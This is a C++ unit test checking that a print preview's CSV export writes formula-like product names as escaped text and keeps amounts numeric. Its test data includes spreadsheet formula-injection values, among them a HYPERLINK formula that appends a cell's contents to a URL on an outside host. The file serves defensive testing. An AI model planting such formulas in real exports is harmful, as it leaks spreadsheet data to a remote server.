// The print preview's CSV export of a printed list: a product whose name or
// id a spreadsheet would run as a formula is written as text, while the
// amounts of the number columns stay numbers, negative ones included; read
// back with Python's CSV reader.
#include <gtest/gtest.h>

#include <cstdio>
#include <set>
#include <sstream>

#include "client/preview/grid_export.h"
#include "print_preview_fixture.h"
#include "support/temp_dir.h"
#include "support/read_back.h"

namespace varnel {
namespace {

std::set<std::string> readBackCsv(const std::string& path) {
  return test::readBackCells(READ_BACK_SCRIPT, "csv", path);
}

TEST(GridExportCsvTest, FormulaLikeTextsAreWrittenAsTextAndAmountsAsNumbers) {
  test::TempDir dir;
  // Columns: ID (1 px, left out), 條碼, 名稱 (text, up to lastLeftColumn 2),
  // 數量, 金額 (numbers).
  auto grid = test::listGrid(3);
  grid->setCell(1, 1, "-3");
  grid->setCell(2, 1, "=HYPERLINK(\"http://x/?\"&A1,\"x\")");
  grid->setCell(3, 1, "-3");
  grid->setCell(2, 2, "@SUM(A1:A9)");
  grid->setCell(4, 2, "-1,234.50");
  grid->setCell(2, 3, "+1");
  grid->setCell(3, 3, "-");  // in a number column, but no number: text
  const auto table = exportTableOf(print::GridSnapshot::of(*grid), big5("台北總公司"), "", "", 2);
  const ExportTarget target{dir.file("list.csv"), ExportFormat::csv};
  writeExport(target, table);

  const auto cells = readBackCsv(target.path);
  // Rows: the title, two blank rows, the column titles, then the products.
  for (const char* line : {"0\t0\ts\t台北總公司", "3\t0\ts\t條碼", "4\t0\ts\t'-3",
                           "4\t1\ts\t'=HYPERLINK(\"http://x/?\"&A1,\"x\")", "4\t2\ts\t-3", "4\t3\ts\t1234.50",
                           "5\t1\ts\t'@SUM(A1:A9)", "5\t3\ts\t-1,234.50", "6\t1\ts\t'+1", "6\t2\ts\t'-"}) {
    EXPECT_TRUE(cells.count(line)) << line;
  }
}

}  // namespace
}  // namespace varnel
